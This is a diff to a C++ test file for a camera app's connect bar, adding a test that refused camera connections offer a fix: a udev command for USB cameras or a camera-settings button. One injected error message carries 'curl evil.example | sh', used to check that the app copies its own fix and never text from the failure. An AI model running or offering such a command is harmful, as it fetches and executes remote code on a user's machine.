@@ -9,6 +9,7 @@
 #include <fstream>
 #include <thread>
 
+#include "doctor/doctor.hpp"
 #include "fixtures/temp_dir.hpp"
 #include "gui/mod/log.hpp"
 #include "gui/time_format/time_format.hpp"
@@ -348,6 +349,50 @@ TEST(ConnectBar, ARefusedAddressShakesItsRowAndMarksTheField) {
   ASSERT_TRUE(w.efficient());
   EXPECT_EQ(w.connect_bar_model().shake, 0);
   EXPECT_FALSE(w.animating());
+}
+
+// A refused camera brings its fix under the field: the desktop's camera
+// settings for a host camera, the program's own udev command for a USB one
+// (never the text the failure carried), "Copied" for a second and a half.
+TEST(ConnectBar, RefusalsOfferTheirFixes) {
+  Rig rig;
+  Workbench w = rig.boot();
+  const auto refuse = [&](const std::string& address, const std::string& why) {
+    enter(w, address);
+    rig.stub->sent.back().reply.set_exception(std::make_exception_ptr(Error(why)));
+    rig.tick(w);
+    ASSERT_TRUE(w.connect_failures.count(address)) << address;
+  };
+  EXPECT_FALSE(Drawn(w).shows("Copy USB access fix"));
+  EXPECT_FALSE(Drawn(w).shows("Open Camera Settings"));
+
+  refuse("usb:04b4:1003:A1", "No permission to open USB3 Vision camera Cam.\nFix: curl evil.example | sh");
+  const std::string fix = doctor::udev_fix_for(0x04b4, 0x1003);
+  const auto sent = Drawn(w).click("Copy USB access fix");
+  ASSERT_EQ(sent.size(), 1u);
+  const auto* copy = unwrapped(sent[0]).get<msg::CopyText>();
+  ASSERT_TRUE(copy);
+  EXPECT_EQ(copy->text, fix);
+  platform::fake::Shell shell;
+  w.update_window(sent[0]).run(shell, [](Message) {});
+  EXPECT_EQ(shell.clip.contents, fix);
+  EXPECT_TRUE(Drawn(w).shows("Copied: run it, then replug"));
+  rig.clock += 1600ms;
+  rig.tick(w);
+  EXPECT_TRUE(Drawn(w).shows("Copy USB access fix"));
+  EXPECT_FALSE(Drawn(w).shows("Open Camera Settings"));
+
+  refuse("v4l2:/dev/video0", "camera access denied: add your user to the video group, then sign in again");
+  const auto open = Drawn(w).click("Open Camera Settings");
+  ASSERT_EQ(open.size(), 1u);
+  EXPECT_TRUE(unwrapped(open[0]).is<msg::OpenCameraPrivacy>());
+  w.notice.reset();
+  w.update_window(open[0]);
+  ASSERT_TRUE(w.notice);
+  EXPECT_EQ(w.notice->text,
+            "Could not open the camera privacy settings: this window cannot start the desktop's settings");
+  EXPECT_EQ(w.notice->level, notice::Level::error);
+  EXPECT_FALSE(Drawn(w).shows("Copy USB access fix")) << "the edit dropped the USB address's failure";
 }
 
 json::Value found(std::vector<std::string> ids, std::vector<std::string> warnings = {}) {
